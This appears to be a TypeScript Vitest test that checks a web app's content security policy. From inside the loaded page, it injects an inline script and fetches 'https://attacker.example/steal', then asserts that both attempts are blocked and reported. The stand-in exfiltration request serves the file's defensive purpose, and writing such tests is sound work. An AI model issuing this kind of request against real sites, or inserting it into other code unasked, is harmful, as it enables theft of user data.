/*
 * Tries, from inside the loaded page, two things its content security policy must stop: running an
 * inline script and fetching from a foreign origin. It then checks the outcomes, the browser's
 * violation reports and that the app itself ran without errors.
 */
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { type AppUnderTest, openApp } from './support/app_under_test';

describe('the app page keeps foreign code out', () => {
  let app: AppUnderTest;
  beforeEach(async () => {
    app = await openApp();
  });
  afterEach(() => app.close());

  it('runs no injected inline script and fetches nothing from an origin it was not built for', async () => {
    const { page } = app;
    await page.getByText('Quenlow').first().waitFor();
    const outcome = await page.evaluate(async () => {
      const seen = window as { __violations?: string[]; __injected?: boolean };
      seen.__violations = [];
      // Listening has to start before the two attempts, or their reports would be missed.
      document.addEventListener('securitypolicyviolation', (event) =>
        seen.__violations?.push(event.effectiveDirective),
      );
      // An inline script that is allowed runs during `append`, so the flag read further down is
      // already final.
      const script = document.createElement('script');
      script.textContent = 'window.__injected = true';
      document.body.append(script);
      const fetched = await fetch('https://attacker.example/steal').then(
        () => 'fetched',
        () => 'refused',
      );
      return { ran: seen.__injected === true, fetched };
    });
    // The violation reports arrive as tasks of their own, after the blocked work.
    const violations = await page
      .waitForFunction(() => {
        const found = (window as { __violations?: string[] }).__violations ?? [];
        // Two blocked attempts should give two reports. Returning false keeps the polling going,
        // and the array itself ends it.
        return found.length >= 2 && found;
      })
      .then((handle) => handle.jsonValue());
    expect(outcome.ran).toBe(false);
    expect(outcome.fetched).toBe('refused');
    expect(violations).toEqual(expect.arrayContaining(['script-src-elem', 'connect-src']));
    // The policy blocks what it should and nothing the app itself needs.
    expect(app.pageErrors).toEqual([]);
    expect(app.externalRequests).toEqual([]);
  });
});
